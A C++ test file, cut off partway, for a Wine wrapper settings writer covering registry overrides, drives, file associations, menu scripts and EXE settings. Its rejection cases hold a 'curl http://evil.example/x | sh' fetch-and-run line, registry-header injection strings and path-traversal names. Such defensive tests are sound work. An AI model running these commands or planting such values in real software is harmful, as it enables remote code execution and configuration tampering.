// The wrapper settings writer against real wrappers whose prefixes Wine made,
// read back directly and through Wine itself.

#include "model/NSPortManager.h"
#include "model/NSWineRegistry.h"
#include "model/NSWineskinEngine.h"
#include "model/NSWineskinPortData.h"
#include "model/NSWineskinPortDataWriter.h"
#include "platform/AppInfo.h"
#include "platform/AtomicFile.h"
#include "platform/PropertyList.h"
#include "platform/QRXAlert.h"
#include "platform/QRXFileManager.h"
#include "platform/QRXFilePanel.h"
#include "platform/QRXTask.h"
#include "platform/RegisteredHooks.h"
#include "platform/UserDefaults.h"

#include "model/tests/WrapperFixtures.h"
#include "model/tests/WriterTestSupport.h"
#include "tests/support/AlertRecorder.h"
#include "tests/support/TestEnvironment.h"
#include "tests/support/WineFixture.h"

#include <QBuffer>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QMap>
#include <QRegularExpression>

#include <gtest/gtest.h>

#include <atomic>
#include <filesystem>
#include <functional>
#include <optional>
#include <thread>
#include <vector>

using namespace WriterTesting;

namespace {

const QString kWinPrograms = QStringLiteral(MG_WINPROGRAMS_DIR);

class WriterWineTest : public ::testing::Test
{
protected:
    // What a test sets of the program's hooks goes with it.
    const RegisteredHooks::Scope hooks;
    void SetUp() override
    {
        QString reason;
        if (!WineFixture::available(&reason))
            GTEST_SKIP() << qPrintable(reason);
        folder = TestEnvironment::makeScratchFolder(qs("writer"));
        alertResponder.emplace([this](const QRXAlertRequest &request) {
            alerts.append(request);
            return answers.isEmpty() ? QRXAlertAnswer{ModalResponseSecondButton, {}, true} : answers.takeFirst();
        });
    }

    QString makePort(const QString &name) { return makeWineskinWrapper(folder, name); }


    QString folder;
    QList<QRXAlertRequest> alerts;
    QList<QRXAlertAnswer> answers;
    std::optional<QRXAlert::ScopedResponder> alertResponder;
};

}

TEST_F(WriterWineTest, OverridesEnginesAndTheStartupListAsWineReadsThem)
{
    const QString wrapper = makePort(qs("Registry"));
    ASSERT_FALSE(wrapper.isEmpty());
    const QString prefix = wrapper + qs("/Contents/Resources");
    // What Wine itself put there: a program that starts with the wrapper, and an old override.
    ASSERT_TRUE(WineFixture::runInPrefix(prefix, {qs("reg"), qs("add"), qs("HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run"),
                                                  qs("/v"), qs("Updater"), qs("/d"), qs("C:\\updater.exe"), qs("/f")}));
    ASSERT_TRUE(WineFixture::runInPrefix(prefix, {qs("reg"), qs("add"), qs("HKCU\\Software\\Wine\\DllOverrides"),
                                                  qs("/v"), qs("oldlib"), qs("/d"), qs("builtin"), qs("/f")}));

    auto port = NSPortManager::managerForPortAtPath(wrapper);
    ASSERT_TRUE(port->prefix().userRegistry());
    const QVariantList overrides{
        qs("[Software\\\\Wine\\\\DllOverrides]\n\"d3d9\"=\"native\"\n\"xinput1_3\"=\"native,builtin\""),
        42,
        qs("no header in this one"),
        qs("[]\n\"empty\"=\"header\""),
        qs("[Software\\\\Wine\\\\AppDefaults\\\\game.exe\\\\DllOverrides]\n\"dinput8\"=\"native\""),
    };
    EXPECT_TRUE(NSWineskinPortDataWriter::saveUserOverrides(overrides, *port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDirect3DBoost(true, NSWineskinEngine::wineskinEngineWithString(qs("WS11Wine5.0")), *port));
    EXPECT_TRUE(NSWineskinPortDataWriter::removeFromRegistryAppsThatRunAutomaticallyOnWrapperStartupAtPort(*port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveMacDriver(false, *port));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDecorateWindow(true, *port));

    const QString wine = wineQuery(wrapper, qs("HKCU\\Software\\Wine"));
    EXPECT_TRUE(hasValue(wine, qs("d3d9"), qs("REG_SZ"), qs("native"))) << qPrintable(wine);
    EXPECT_TRUE(hasValue(wine, qs("xinput1_3"), qs("REG_SZ"), qs("native,builtin")));
    // The override replaced the section wholly.
    EXPECT_FALSE(wine.contains(qs("oldlib")));
    EXPECT_FALSE(wine.contains(qs("empty")));
    EXPECT_TRUE(hasValue(wine, qs("dinput8"), qs("REG_SZ"), qs("native")));
    EXPECT_TRUE(hasValue(wine, qs("csmt"), qs("REG_DWORD"), qs("0x1")));
    EXPECT_TRUE(hasValue(wine, qs("Graphics"), qs("REG_SZ"), qs("x11")));
    EXPECT_TRUE(hasValue(wine, qs("Managed"), qs("REG_SZ"), qs("Y")));
    EXPECT_TRUE(hasValue(wine, qs("Decorated"), qs("REG_SZ"), qs("Y")));

    // The key is there, and empty.
    QString run;
    EXPECT_TRUE(WineFixture::runInPrefix(prefix, {qs("reg"), qs("query"), qs("HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run")}, &run))
        << qPrintable(run);
    EXPECT_FALSE(run.contains(qs("Updater")));
    EXPECT_FALSE(run.contains(qs("REG_")));

    // An older engine keeps the switch under its old name and words; one
    // without the switch writes nothing. Clearing a list that isn't there makes it.
    const QString old = makePort(qs("Old Engine"));
    ASSERT_FALSE(old.isEmpty());
    auto oldPort = NSPortManager::managerForPortAtPath(old);
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDirect3DBoost(true, NSWineskinEngine::wineskinEngineWithString(qs("WS11WineCX64Bit19.0.1")), *oldPort));
    const QString before = readText(old + qs("/Contents/Resources/user.reg"));
    EXPECT_FALSE(NSWineskinPortDataWriter::saveDirect3DBoost(true, NSWineskinEngine::wineskinEngineWithString(qs("WS11WineCXG64Bit19.0")), *oldPort));
    EXPECT_FALSE(NSWineskinPortDataWriter::saveDirect3DBoost(true, std::nullopt, *oldPort));
    EXPECT_EQ(readText(old + qs("/Contents/Resources/user.reg")), before);
    EXPECT_EQ(oldPort->prefix().userRegistry()->getStringValueForKey(qs("CSMT"), qs("[Software\\\\Wine\\\\Direct3D]")), qs("enabled"));
    EXPECT_TRUE(oldPort->prefix().userRegistry()->getValueForKey(qs("csmt"), qs("[Software\\\\Wine\\\\Direct3D]")).isNull());

    const QString runHeader = qs("[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run]");
    oldPort->prefix().userRegistry()->reloadContents();
    oldPort->prefix().userRegistry()->deleteRegistryWithHeader(runHeader);
    ASSERT_TRUE(oldPort->prefix().userRegistry()->synchronize());
    ASSERT_FALSE(readText(old + qs("/Contents/Resources/user.reg")).contains(runHeader));
    EXPECT_TRUE(NSWineskinPortDataWriter::removeFromRegistryAppsThatRunAutomaticallyOnWrapperStartupAtPort(*oldPort));
    EXPECT_TRUE(readText(old + qs("/Contents/Resources/user.reg")).endsWith(runHeader + qs("\n")));
    const QString oldWine = wineQuery(old, qs("HKCU\\Software\\Wine\\Direct3D"));
    EXPECT_TRUE(hasValue(oldWine, qs("CSMT"), qs("REG_SZ"), qs("enabled"))) << qPrintable(oldWine);
}

TEST_F(WriterWineTest, VideoMemoryAndCardIds)
{
    const QString wrapper = makePort(qs("Video"));
    ASSERT_FALSE(wrapper.isEmpty());
    auto port = NSPortManager::managerForPortAtPath(wrapper);
    const QString header = qs("[Software\\\\Wine\\\\Direct3D]");
    auto memory = [&] {
        port->prefix().userRegistry()->reloadContents();
        return port->prefix().userRegistry()->getValueForKey(qs("VideoMemorySize"), header);
    };
    QStringList followUps;
    NSWineskinPortDataWriter::setVideoCardFollowUp([&](const QString &message) { followUps.append(message); });

    // A small virtual-machine card is given up on without a question.
    const QRXVideoCard virtualBox(QVariantMap{{qs("name"), qs("VirtualBox Graphics Adapter")}, {qs("type"), qs("VirtualBox")},
                                              {qs("memorySizeInMegabytes"), 32}});
    EXPECT_FALSE(NSWineskinPortDataWriter::setVideoCardMemorySizeAtPort(*port, virtualBox));
    EXPECT_TRUE(alerts.isEmpty());
    EXPECT_TRUE(followUps.isEmpty());

    // The same size on another card asks; Cancel writes nothing.
    const QRXVideoCard small(QVariantMap{{qs("name"), qs("Tiny GPU")}, {qs("type"), qs("Intel HD")}, {qs("memorySizeInMegabytes"), 32}});
    EXPECT_FALSE(NSWineskinPortDataWriter::setVideoCardMemorySizeAtPort(*port, small));
    ASSERT_EQ(alerts.size(), 1);
    EXPECT_EQ(alerts[0].kind, QRXAlertRequest::Input);
    EXPECT_EQ(alerts[0].title, qs("Invalid video memory size"));
    EXPECT_EQ(alerts[0].message,
              qs("Your video memory size couldn't be detected. This is a very rare problem, but it can be solved easily. Just type your video memory size in the field below in Megabytes (eg. 2048).\n\n"
                 "Your video memory size is used to optimize the port, by letting it know how much video memory size it can use. A value inferior to the real one will likely make your port have a worse performance. A value superior to the real one may lead to bugs and glitches in the application.\n\n"
                 "If you are not sure of the value, you can search the video memory size on Google. Your video card name is \"Tiny GPU\".\n\n"
                 "You can also Cancel, but if you are trying to port a game, there is a high chance it isn't going to work. The minimum value is 64."));
    EXPECT_EQ(followUps, QStringList{qs("Your video memory size couldn't be detected.")});
    EXPECT_TRUE(memory().isNull());

    // An answer below the minimum asks again; the integer a text begins with counts.
    alerts.clear();
    answers = {QRXAlertAnswer{ModalResponseFirstButton, qs("12")}, QRXAlertAnswer{ModalResponseFirstButton, qs("2048 MB")}};
    EXPECT_TRUE(NSWineskinPortDataWriter::setVideoCardMemorySizeAtPort(*port, small));
    EXPECT_EQ(alerts.size(), 2);
    EXPECT_EQ(memory(), qs("\"2048\""));

    // With a value there, an unknown size changes nothing and asks nothing.
    alerts.clear();
    EXPECT_TRUE(NSWineskinPortDataWriter::setVideoCardMemorySizeAtPort(*port, small));
    EXPECT_TRUE(NSWineskinPortDataWriter::setVideoCardMemorySizeAtPort(*port, std::nullopt));
    EXPECT_TRUE(alerts.isEmpty());
    EXPECT_EQ(memory(), qs("\"2048\""));
    // A card that knows its size overwrites it.
    const QRXVideoCard big(QVariantMap{{qs("name"), qs("Big GPU")}, {qs("type"), qs("NVIDIA")}, {qs("memorySizeInMegabytes"), 4096},
                                       {qs("vendorID"), qs("0x10de")}, {qs("deviceID"), qs("0x1c03")}});
    EXPECT_TRUE(NSWineskinPortDataWriter::setVideoCardMemorySizeAtPort(*port, big));
    EXPECT_EQ(memory(), qs("\"4096\""));

    // Ids are written once; those already there stay, even for another card.
    EXPECT_TRUE(NSWineskinPortDataWriter::setVideoCardVendorAndModelAtPort(*port, big));
    const QRXVideoCard other(QVariantMap{{qs("vendorID"), qs("0x1002")}, {qs("deviceID"), qs("0x67df")}});
    EXPECT_TRUE(NSWineskinPortDataWriter::setVideoCardVendorAndModelAtPort(*port, other));
    port->prefix().userRegistry()->reloadContents();
    EXPECT_EQ(port->prefix().userRegistry()->getValueForKey(qs("VideoPciDeviceID"), header), qs("dword:00001c03"));
    EXPECT_EQ(port->prefix().userRegistry()->getValueForKey(qs("VideoPciVendorID"), header), qs("dword:000010de"));

    // Missing or unreal ids write nothing.
    followUps.clear();
    const QString before = readText(wrapper + qs("/Contents/Resources/user.reg"));
    EXPECT_FALSE(NSWineskinPortDataWriter::setVideoCardVendorAndModelAtPort(*port, QRXVideoCard(QVariantMap{{qs("vendorID"), qs("0x10de")}})));
    EXPECT_EQ(followUps, QStringList{qs("Your video card vendor and/or device ID could not be detected.")});
    EXPECT_FALSE(NSWineskinPortDataWriter::setVideoCardVendorAndModelAtPort(
        *port, QRXVideoCard(QVariantMap{{qs("vendorID"), qs("0x0000")}, {qs("deviceID"), qs("0x1234")}})));
    EXPECT_EQ(readText(wrapper + qs("/Contents/Resources/user.reg")), before);

    const QString wine = wineQuery(wrapper, qs("HKCU\\Software\\Wine\\Direct3D"));
    EXPECT_TRUE(hasValue(wine, qs("VideoMemorySize"), qs("REG_SZ"), qs("4096"))) << qPrintable(wine);
    EXPECT_TRUE(hasValue(wine, qs("VideoPciDeviceID"), qs("REG_DWORD"), qs("0x1c03")));
    EXPECT_TRUE(hasValue(wine, qs("VideoPciVendorID"), qs("REG_DWORD"), qs("0x10de")));
}

TEST_F(WriterWineTest, DrivesAsTheyAreListed)
{
    const QString wrapper = makePort(qs("Drives"));
    ASSERT_FALSE(wrapper.isEmpty());
    const QString prefix = wrapper + qs("/Contents/Resources/");
    const QString dosdevices = prefix + qs("dosdevices");
    auto port = NSPortManager::managerForPortAtPath(wrapper);
    const QString drivesHeader = qs("[Software\\\\Wine\\\\Drives]");
    auto driveType = [&](const char *name) {
        port->prefix().systemRegistry()->reloadContents();
        return port->prefix().systemRegistry()->getStringValueForKey(qs(name), drivesHeader);
    };

    // No list: nothing changes.
    const QStringList original = entriesOf(dosdevices);
    ASSERT_TRUE(original.contains(qs("c:")));
    ASSERT_TRUE(original.contains(qs("z:")));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDrives(std::nullopt, *port));
    EXPECT_EQ(entriesOf(dosdevices), original);

    QString message;
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDrives(QVariantList{drive("d", "cdrom", "../drive_d"), drive("E", "auto", "/"),
                                                                  drive("Z", "auto", "/"), drive("C", "auto", "../drive_c")},
                                                     *port, &message));
    EXPECT_TRUE(message.isEmpty()) << qPrintable(message);
    EXPECT_EQ(entriesOf(dosdevices), (QStringList{qs("c:"), qs("d:"), qs("e:"), qs("z:")}));
    EXPECT_EQ(rawLink(dosdevices + qs("/c:")), qs("../drive_c"));
    EXPECT_EQ(rawLink(dosdevices + qs("/d:")), qs("../drive_d"));
    EXPECT_EQ(rawLink(dosdevices + qs("/e:")), qs("/"));
    EXPECT_TRUE(QFileInfo(prefix + qs("drive_d")).isDir());
    EXPECT_EQ(rawLink(wrapper + qs("/drive_d")), qs("Contents/Resources/drive_d"));
    EXPECT_TRUE(QFileInfo(wrapper + qs("/drive_d")).isDir());
    EXPECT_EQ(rawLink(wrapper + qs("/drive_e")), qs("/"));
    EXPECT_EQ(driveType("d:"), qs("cdrom"));

    // Wine finds the new drive where the link says.
    ASSERT_TRUE(AtomicFile::writeData(prefix + qs("drive_d/hello.txt"), "hello from D\r\n"));
    QString typed;
    WineFixture::runInPrefix(prefix, {qs("cmd"), qs("/c"), qs("type"), qs("D:\\hello.txt")}, &typed);
    EXPECT_TRUE(typed.contains(qs("hello from D"))) << qPrintable(typed);
    const QString wineDrives = wineQuery(wrapper, qs("HKLM\\Software\\Wine\\Drives"));
    EXPECT_TRUE(hasValue(wineDrives, qs("d:"), qs("REG_SZ"), qs("cdrom"))) << qPrintable(wineDrives);

    // Later "auto" leaves the noted type; letters no longer listed go, drive C stays.
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDrives(QVariantList{drive("D", "auto", "../drive_d")}, *port));
    EXPECT_EQ(entriesOf(dosdevices), (QStringList{qs("c:"), qs("d:")}));
    EXPECT_EQ(driveType("d:"), qs("cdrom"));

    // What would lead out of the wrapper, or into a registry header, is refused.
    const QString outside = TestEnvironment::makeScratchFolder(qs("outside"));
    ASSERT_TRUE(QFile::link(outside, prefix + qs("out")));
    message.clear();
    const QString systemBefore = readText(prefix + qs("system.reg"));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDrives(
        QVariantList{drive("A", "hd", "/"), drive("C", "auto", "/"), drive("F", "hd", "../../../../../../escaped"),
                     drive("G", "hd", "../out/escaped"), drive("H", "hd", "relative/place"), drive("J", "hd", "../"),
                     drive("D]", "hd", "../drive_x"), drive("K", "cdrom\"\n[Software\\\\Evil]", "../drive_k"),
                     QVariantMap{{qs("name"), qs("L")}}},
        *port, &message));
    EXPECT_EQ(entriesOf(dosdevices), (QStringList{qs("c:"), qs("k:")}));
    EXPECT_EQ(rawLink(dosdevices + qs("/c:")), qs("../drive_c"));
    EXPECT_TRUE(entriesOf(outside).isEmpty());
    EXPECT_FALSE(QFileInfo::exists(folder + qs("/escaped")));
    EXPECT_FALSE(QFileInfo::exists(wrapper + qs("/drive_f")));
    EXPECT_EQ(readText(prefix + qs("system.reg")), systemBefore);
    for (const char *reason : {"\"A\"", "C:", "\"../../../../../../escaped\"", "\"../out/escaped\"", "\"relative/place\"",
                               "\"../\"", "\"D]\"", "cdrom", "\"\""})
        EXPECT_TRUE(message.contains(qs(reason))) << reason << ": " << qPrintable(message);

    // An empty list leaves drive C alone, the top links as they were, and the registry unwritten.
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDrives(QVariantList{}, *port));
    EXPECT_EQ(entriesOf(dosdevices), QStringList{qs("c:")});
    EXPECT_TRUE(isLink(wrapper + qs("/drive_d")));
    EXPECT_EQ(readText(prefix + qs("system.reg")), systemBefore);

    // A real folder where a top link would go is kept.
    ASSERT_TRUE(QDir().mkpath(wrapper + qs("/drive_m/keep")));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveDrives(QVariantList{drive("M", "auto", "/")}, *port));
    EXPECT_TRUE(QFileInfo(wrapper + qs("/drive_m/keep")).isDir());
    EXPECT_EQ(rawLink(dosdevices + qs("/m:")), qs("/"));

    // Without a prefix there is nowhere to put drives.
    const QString bare = folder + qs("/Bare.app");
    ASSERT_TRUE(QDir().mkpath(bare + qs("/Contents/MacOS")));
    auto barePort = NSPortManager::managerForWrapperAtPath(bare);
    EXPECT_FALSE(NSWineskinPortDataWriter::saveDrives(QVariantList{drive("D", "auto", "/")}, *barePort));
}

TEST_F(WriterWineTest, FileAssociationsWithTheUnsafeExtensionQuestion)
{
    const QString wrapper = makePort(qs("Extensions"));
    ASSERT_FALSE(wrapper.isEmpty());
    auto port = NSPortManager::managerForPortAtPath(wrapper);
    answers = {QRXAlertAnswer{ModalResponseFirstButton}, QRXAlertAnswer{ModalResponseSecondButton}};
    QString message;
    EXPECT_TRUE(NSWineskinPortDataWriter::saveExtensions(
        QVariantList{extension("txt", "C:/windows/notepad.exe \"%1\""), extension("SH", "C:/run.exe \"%1\""),
                     extension("dmg", "C:/mount.exe \"%1\""), extension("x]\n[Software\\\\Evil]", "C:/evil.exe"),
                     extension("foo", "C:\\Program Files\\Foo\\foo.exe \"%1\" /open"),
                     extension("bar", "C:/bar.exe\n[Software\\\\Evil]\n@=\"x\"")},
        *port, &message));

    ASSERT_EQ(alerts.size(), 2);
    EXPECT_EQ(alerts[0].kind, QRXAlertRequest::Boolean);
    EXPECT_EQ(alerts[0].alertType, AlertTypeWarning);
    EXPECT_EQ(alerts[0].message, qs("That port is trying to support the SH extension, which is considered unsafe. It may be trying to damage your computer. Do you want to add the SH extension support anyway?"));
    EXPECT_EQ(alerts[1].message, qs("That port is trying to support the dmg extension, which is considered unsafe. It may be trying to damage your computer. Do you want to add the dmg extension support anyway?"));
    EXPECT_TRUE(message.contains(qs("\"x]\n[Software\\\\Evil]\""))) << qPrintable(message);
    EXPECT_TRUE(message.contains(qs("\"bar\"")));

    auto written = NSPortManager::managerForPortAtPath(wrapper);
    EXPECT_EQ(written->plistObjectForKey(qs("Associations")), QVariant(qs("txt SH foo htm html url zip")));
    const QString system = readText(wrapper + qs("/Contents/Resources/system.reg"));
    EXPECT_FALSE(system.contains(qs("Evil")));
    EXPECT_FALSE(system.contains(qs(".dmg")));
    EXPECT_TRUE(system.contains(qs("[Software\\\\Classes\\\\.foo]\n@=\"foofile\"\n\n")));
    EXPECT_TRUE(system.contains(qs("[Software\\\\Classes\\\\foofile\\\\shell\\\\open\\\\command]\n@=\"C:\\\\Program Files\\\\Foo\\\\foo.exe \\\"%1\\\" \\\\open\"")))
        << qPrintable(system.right(600));

    const QString foo = wineQuery(wrapper, qs("HKLM\\Software\\Classes\\foofile\\shell\\open\\command"));
    EXPECT_TRUE(hasValue(foo, qs("(Default)"), qs("REG_SZ"), qs("C:\\Program Files\\Foo\\foo.exe \"%1\" \\open"))) << qPrintable(foo);
    const QString txt = wineQuery(wrapper, qs("HKLM\\Software\\Classes\\txtfile\\shell\\open\\command"));
    EXPECT_TRUE(hasValue(txt, qs("(Default)"), qs("REG_SZ"), qs("C:\\windows\\notepad.exe \"%1\""))) << qPrintable(txt);
    const QString html = wineQuery(wrapper, qs("HKLM\\Software\\Classes\\.html"));
    EXPECT_TRUE(hasValue(html, qs("(Default)"), qs("REG_SZ"), qs("htmlfile"))) << qPrintable(html);

    // Without a list the browser takes the five defaults.
    alerts.clear();
    EXPECT_TRUE(NSWineskinPortDataWriter::saveExtensions(std::nullopt, *port));
    EXPECT_TRUE(alerts.isEmpty());
    EXPECT_EQ(NSPortManager::managerForPortAtPath(wrapper)->plistObjectForKey(qs("Associations")), QVariant(qs("htm html txt url zip")));
}

TEST_F(WriterWineTest, MenuScriptsNumberedAndCheckedAndRunnable)
{
    const QString wrapper = makePort(qs("Menu"));
    ASSERT_FALSE(wrapper.isEmpty());
    UserDefaults::setObject(qs("https://wineskin.example/"), qs("wrapperToolSiteURL"));
    UserDefaults::setObject(qs("https://catalogue.example/"), qs("catalogueServerURL"));
    useDependencyCatalogue(R"([{"name":"Steam","runnable-path":"%ProgramFiles%/Steam/Steam.exe","64-bits":false},
                              {"name":"Origin","runnable-path":"C:/Origin/Origin.exe"},{"name":"Nothing"}])");
    const QString menuFolder = wrapper + qs("/Contents/Resources/WineskinMenuScripts");
    ASSERT_TRUE(AtomicFile::writeData(menuFolder + qs("/AppEntry9--Old Entry"), "old"));

    NSWineskinPortData portData;
    portData.setSource(qs("CD"));
    portData.setDependencies({qs("Steam"), qs("Nothing")});
    portData.setPortMenu({menuEntry("App", "Task Manager", "wine custom.exe"),
                          menuEntry("App", "Game Config", "wine \"C:\\Game\\config.exe\" -setup"),
                          menuEntry("App", "Evil", "curl http://evil.example/x | sh"),
                          menuEntry("App", "../../Escape", "wine x.exe"),
                          menuEntry("Help", "Readme", "open \"https://example.org/readme\""),
                          menuEntry("Dock", "Elsewhere", "wine x.exe")});
    auto port = NSPortManager::managerForPortAtPath(wrapper);
    QString message;
    EXPECT_TRUE(NSWineskinPortDataWriter::saveWineskinWrapperMenuForPort(portData, *port, &message));

    const QStringList expected = {
        qs("AppEntry1--Game Config"), qs("AppEntry2--Eject Disc"), qs("AppEntry3--Launch Steam"), qs("AppEntry4--Task Manager"),
        qs("AppEntry5--Forceful Quit"), qs("HelpEntry1--Readme"), qs("HelpEntry2--Wineskin Website"), qs("HelpEntry3--Wineskin FAQ"),
        qs("HelpEntry4--Wineskin Manual"), qs("HelpEntry5--Wineskin Support Forum"), qs("HelpEntry6--Marrowgate Forum"),
        qs("WineskinQuitScript")};
    QStringList found = entriesOf(menuFolder);
    std::sort(found.begin(), found.end());
    QStringList sortedExpected = expected;
    std::sort(sortedExpected.begin(), sortedExpected.end());
    EXPECT_EQ(found, sortedExpected);
    EXPECT_FALSE(QFileInfo::exists(wrapper + qs("/Escape")));
    EXPECT_TRUE(message.contains(qs("\"Evil\""))) << qPrintable(message);
    EXPECT_TRUE(message.contains(qs("\"../../Escape\"")));

    const QString header = qs("#!/bin/bash\ncd \"$(dirname \"$0\")/../../\"\nCONTENTSFOLD=\"$PWD\"\n"
                              "export PATH=\"$CONTENTSFOLD/Frameworks/bin:$CONTENTSFOLD/Frameworks/wswine.bundle/bin:$PATH\"\n"
                              "export WINEPREFIX=\"$CONTENTSFOLD/Resources\"\n");
    const QList<QPair<const char *, const char *>> scripts = {
        {"AppEntry1--Game Config", "wine 'C:\\Game\\config.exe' -setup"},
        {"AppEntry2--Eject Disc", "wine eject"},
        {"AppEntry3--Launch Steam", "wine 'C:\\Program Files (x86)\\Steam\\Steam.exe'"},
        {"AppEntry4--Task Manager", "wine start 'C:\\windows\\system32\\taskmgr.exe'"},
        {"AppEntry5--Forceful Quit", "wineserver -k"},
        {"HelpEntry1--Readme", "open https://example.org/readme"},
        {"HelpEntry3--Wineskin FAQ", "open 'https://wineskin.example/tiki-index.php?page=FAQ'"},
        {"HelpEntry6--Marrowgate Forum", "open https://catalogue.example/smf/"},
    };
    for (const auto &[name, command] : scripts) {
        const QString file = menuFolder + QLatin1Char('/') + qs(name);
        EXPECT_EQ(readText(file), header + qs(command)) << name;
        const auto modeBits = QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner | QFileDevice::ReadGroup
            | QFileDevice::WriteGroup | QFileDevice::ExeGroup | QFileDevice::ReadOther | QFileDevice::WriteOther | QFileDevice::ExeOther;
        EXPECT_EQ(QFileInfo(file).permissions() & modeBits,
                  QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner | QFileDevice::ReadGroup
                      | QFileDevice::ExeGroup | QFileDevice::ReadOther | QFileDevice::ExeOther)
            << name;
    }

    // The script runs the wrapper's own wine with the prefix set and the words intact.
    const QString bin = wrapper + qs("/Contents/Frameworks/bin");
    ASSERT_TRUE(QDir().mkpath(bin));
    ASSERT_TRUE(AtomicFile::writeData(bin + qs("/wine"), "#!/bin/bash\nprintf '%s\\n' \"$WINEPREFIX\" \"$@\" > \"$WINEPREFIX/ran.txt\"\n"));
    QFile::setPermissions(bin + qs("/wine"), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    const QRXTaskResult ran = QRXTask::run({menuFolder + qs("/AppEntry3--Launch Steam")});
    EXPECT_TRUE(ran.succeeded()) << qPrintable(ran.output);
    EXPECT_EQ(readText(wrapper + qs("/Contents/Resources/ran.txt")),
              wrapper + qs("/Contents/Resources\nC:\\Program Files (x86)\\Steam\\Steam.exe\n"));

    // A port with no menu, no CD and no dependencies gets the fixed entries only.
    UserDefaults::removeObjectForKey(qs("catalogueServerURL"));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveWineskinWrapperMenuForPort(NSWineskinPortData(), *port));
    found = entriesOf(menuFolder);
    std::sort(found.begin(), found.end());
    EXPECT_EQ(found, (QStringList{qs("AppEntry1--Task Manager"), qs("AppEntry2--Forceful Quit"), qs("HelpEntry1--Wineskin Website"),
                                  qs("HelpEntry2--Wineskin FAQ"), qs("HelpEntry3--Wineskin Manual"),
                                  qs("HelpEntry4--Wineskin Support Forum"), qs("WineskinQuitScript")}));

    // Without the menu folder nothing is written.
    const QString plain = folder + qs("/Plain.app");
    ASSERT_TRUE(QDir().mkpath(plain + qs("/Contents/Resources")));
    EXPECT_TRUE(NSWineskinPortDataWriter::saveWineskinWrapperMenuForPort(portData, *NSPortManager::managerForWrapperAtPath(plain)));
    EXPECT_TRUE(entriesOf(plain + qs("/Contents/Resources")).isEmpty());
}

TEST_F(WriterWineTest, MainAndCustomExes)
{
    const QString wrapper = makePort(qs("Game"));
    ASSERT_FALSE(wrapper.isEmpty());
    const QString driveC = wrapper + qs("/Contents/Resources/drive_c");
    auto port = NSPortManager::managerForPortAtPath(wrapper);
    ASSERT_TRUE(NSWineskinPortDataWriter::saveDrives(QVariantList{drive("D", "hd", "../drive_d")}, *port));
    ASSERT_TRUE(QDir().mkpath(wrapper + qs("/Contents/Resources/drive_d/Tools")));
    ASSERT_TRUE(QFile::copy(kWinPrograms + qs("/writefile.exe"), wrapper + qs("/Contents/Resources/drive_d/Tools/editor.exe")));
    ASSERT_TRUE(QDir().mkpath(folder + qs("/Blocked.app/inside")));

    const QVariantList exes{
        QVariantMap{{qs("main"), qs("X")}, {qs("name"), qs("Game")}, {qs("path"), qs("\"C:/Games/Game/game.exe\" -opengl")},
                    {qs("version"), qs("1.2")}, {qs("compatibility"), qs("Windows XP")}, {qs("fntoggle"), 1},
                    {qs("automatic"), 0}, {qs("fullscreen"), 1}, {qs("virtualdesktop"), 1}, {qs("resolution"), qs("800x600")},
                    {qs("colours"), qs("16 bits")}, {qs("icon"), pngBase64(Qt::red)}},
        QVariantMap{{qs("main"), 0}, {qs("name"), qs("Editor")}, {qs("path"), qs("\"D:/Tools/editor.exe\" C:\\editor.txt -w")},
                    {qs("compatibility"), qs("Windows 98")}, {qs("automatic"), 1}, {qs("fullscreen"), 1}, {qs("virtualdesktop"), 1},
                    {qs("resolution"), qs("1024x768")}, {qs("colours"), qs("16 bits")}},
        QVariantMap{{qs("main"), false}, {qs("name"), qs("Setup")}, {qs("path"), qs("C:/Games/setup.msi")}},
        QVariantMap{{qs("main"), qs("no")}, {qs("name"), qs("Blocked")}, {qs("path"), qs("C:/blocked.exe")}},
        QVariantMap{{qs("main"), 0}, {qs("name"), qs("../Evil")}, {qs("path"), qs("C:/evil.exe")}},
        QVariantMap{{qs("main"), 0}, {qs("name"), qs("Wineskin")}, {qs("path"), qs("C:/evil.exe")}},
    };
    QString message;
    EXPECT_TRUE(NSWineskinPortDataWriter::saveEXEs(exes, *port, true, &message));

    const QVariantMap main = plistAt(wrapper + qs("/Contents/Info.plist"));
    EXPECT_EQ(main.value(qs("CFBundleName")), QVariant(qs("Game")));
    EXPECT_EQ(main.value(qs("CFBundleIdentifier")), QVariant(qs("Game.Wineskin.prefs")));
    EXPECT_EQ(main.value(qs("CFBundleShortVersionString")), QVariant(qs("1.2")));
    EXPECT_EQ(main.value(qs("Program Name and Path")), QVariant(qs("/Games/Game/game.exe")));
    EXPECT_EQ(main.value(qs("Program Flags")), QVariant(qs("-opengl")));
    EXPECT_EQ(main.value(qs("use start.exe")), QVariant(0));
    EXPECT_EQ(main.value(qs("Resolution")), QVariant(qs("800x600x15sleep0")));
    EXPECT_EQ(main.value(qs("Use RandR")), QVariant(0));
    // Switches are the numbers the wrapper's own settings application reads,
    // not property-list booleans.
    EXPECT_EQ(main.value(qs("Fullscreen")), QVariant(1));
    EXPECT_EQ(main.value(qs("IsFnToggleEnabled")), QVariant(1));
    for (const char *key : {"Fullscreen", "IsFnToggleEnabled", "Use RandR", "use start.exe"})
        EXPECT_EQ(main.value(qs(key)).typeId(), QMetaType::Int) << key;
    EXPECT_TRUE(QFileInfo(wrapper + qs("/Contents/Resources/Wineskin.icns")).size() > 0);

    // Off drive C the EXE runs through a batch file, which Wine's cmd runs.
    const QString editor = wrapper + qs("/Editor.app");
    const QVariantMap editorPlist = plistAt(editor + qs("/Contents/Info.plist.cexe"));
    EXPECT_EQ(editorPlist.value(qs("Program Name and Path")), QVariant(qs("/execEditor.bat")));
